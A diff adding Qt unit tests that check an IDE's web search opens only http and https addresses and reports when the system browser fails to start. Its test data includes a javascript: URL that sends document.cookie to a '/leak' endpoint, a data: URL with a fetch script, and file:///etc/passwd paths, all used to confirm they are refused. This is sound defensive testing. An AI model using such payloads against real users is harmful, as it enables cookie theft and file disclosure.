@@ -12,6 +12,7 @@
 #include <QTest>
 #include <csignal>
 
+#include "HostMessages.h"
 #include "SearchEngineFrm.h"
 #include "TestMain.h"
 #include "tst_zenquilform.h"
@@ -422,6 +423,102 @@ private slots:
         QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("a & b"));
         if (!NoBrowser)
             QVERIFY(Location(F.get()).isEmpty());
+    }
+
+    // Searches open only http and https addresses, in the embedded browser and the system's:
+    // anything else is refused with a message in the IDE and opens nothing. The script of a
+    // javascript: or data: address would ask the server for /leak.
+    void searchOpensOnlyWebAddresses_data() {
+        QTest::addColumn<bool>("Embedded");
+        QTest::addColumn<QString>("Template"); // {leak} is the server's /leak, {port} its port
+        QTest::addColumn<bool>("Refused");
+        const struct {
+            const char* Name;
+            const char* Template;
+            bool RefusedEmbedded, RefusedShell;
+        } Rows[] = {
+            {"javascript", "javascript:fetch('{leak}?c='+document.cookie)//%s", true, true},
+            {"javascript, spaces and case", "  JavaScript:fetch('{leak}')//%s", true, true},
+            {"data", "data:text/html,<script>fetch('{leak}')</script>%s", true, true},
+            {"file", "file:///etc/passwd?%s", true, true},
+            {"a path", "/etc/passwd?%s", true, true},
+            {"ftp", "ftp://127.0.0.1:{port}/%s", true, true},
+            {"upper-case scheme", "HTTP://127.0.0.1:{port}/%s", false, false},
+            // The embedded browser completes an address without a scheme; the desktop's opener
+            // would take it for a file.
+            {"no scheme", "127.0.0.1:{port}/bare?q=%s", false, true},
+        };
+        for (const auto& R : Rows) {
+            QTest::addRow("embedded, %s", R.Name) << true << R.Template << R.RefusedEmbedded;
+            QTest::addRow("system browser, %s", R.Name) << false << R.Template << R.RefusedShell;
+        }
+        // (The loopback server speaks no TLS.)
+        QTest::newRow("system browser, https") << false << "https://example.invalid/?q=%s" << false;
+    }
+    void searchOpensOnlyWebAddresses() {
+        QFETCH(bool, Embedded);
+        QFETCH(QString, Template);
+        QFETCH(bool, Refused);
+        Template.replace("{leak}", Server.Url("/leak"))
+            .replace("{port}", QString::number(Server.Port()));
+        zqtest::RecordingOpener Opener;
+        Settings S;
+        S.SetEngines({{"Web", Server.Url("/page?q=%s")}, {"Shared", Template}});
+        WindowPtr F = NewWindow();
+        if (Embedded) { // a page to run script in
+            TypeAndEnter(F.get(), "first");
+            QVERIFY(Shows(F.get(), "/page?q=first"));
+            Server.ClearRequests();
+        } else {
+            F->SetUseSameWindow(false);
+        }
+        Engines(F.get())->setCurrentIndex(1);
+        zqtest::HostMessages Messages;
+        TypeAndEnter(F.get(), "x");
+        const QString URL = QString(Template).replace("%s", "x");
+        if (Refused) {
+            zqtest::WaitFor([] { return false; }, 500);
+            QCOMPARE(Server.Requests(), QStringList());
+            QVERIFY(Opener.Calls().empty());
+            QCOMPARE(Messages.Lines(),
+                     QStringList{"error: \"" + URL +
+                                 "\" was not opened: Web Search opens only http and https "
+                                 "addresses."});
+            if (Embedded)
+                QCOMPARE(Location(F.get()), Server.Url("/page?q=first"));
+        } else if (Embedded) {
+            QVERIFY(zqtest::WaitFor([&] { return Server.Requests().size() == 1; }));
+            QVERIFY(Messages.Lines().isEmpty());
+        } else {
+            QVERIFY(Opener.WaitForCalls(1));
+            QCOMPARE(Opened(Opener), QStringList{URL});
+            QVERIFY(Messages.Lines().isEmpty());
+        }
+        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("x"));
+    }
+
+    // When the system's browser cannot be started, the IDE says so; the query stays.
+    void systemBrowserNotStarted_data() {
+        QTest::addColumn<int>("Kind");
+        QTest::newRow("no opener") << int(zqtest::FailingOpener::Missing);
+        QTest::newRow("opener that cannot run") << int(zqtest::FailingOpener::Broken);
+    }
+    void systemBrowserNotStarted() {
+        QFETCH(int, Kind);
+        Settings S;
+        S.SetEngines({{"Shell", "http://example.invalid/?q=%s"}});
+        WindowPtr F = NewWindow(true, true);
+        zqtest::HostMessages Messages;
+        {
+            zqtest::FailingOpener Failing{zqtest::FailingOpener::Kind(Kind)};
+            TypeAndEnter(F.get(), "lost");
+        }
+        QCOMPARE(Messages.Lines(),
+                 QStringList{"error: Could not open \"http://example.invalid/?q=lost\": "
+                             "the system's opener (xdg-open) could not be "
+                             "started."});
+        QCOMPARE(Items(Query(F.get())), QStringList{"lost"});
+        QCOMPARE(Query(F.get())->lineEdit()->selectedText(), QStringLiteral("lost"));
     }
 
     // An empty query does nothing at all; a search without an engine (an empty engine list)
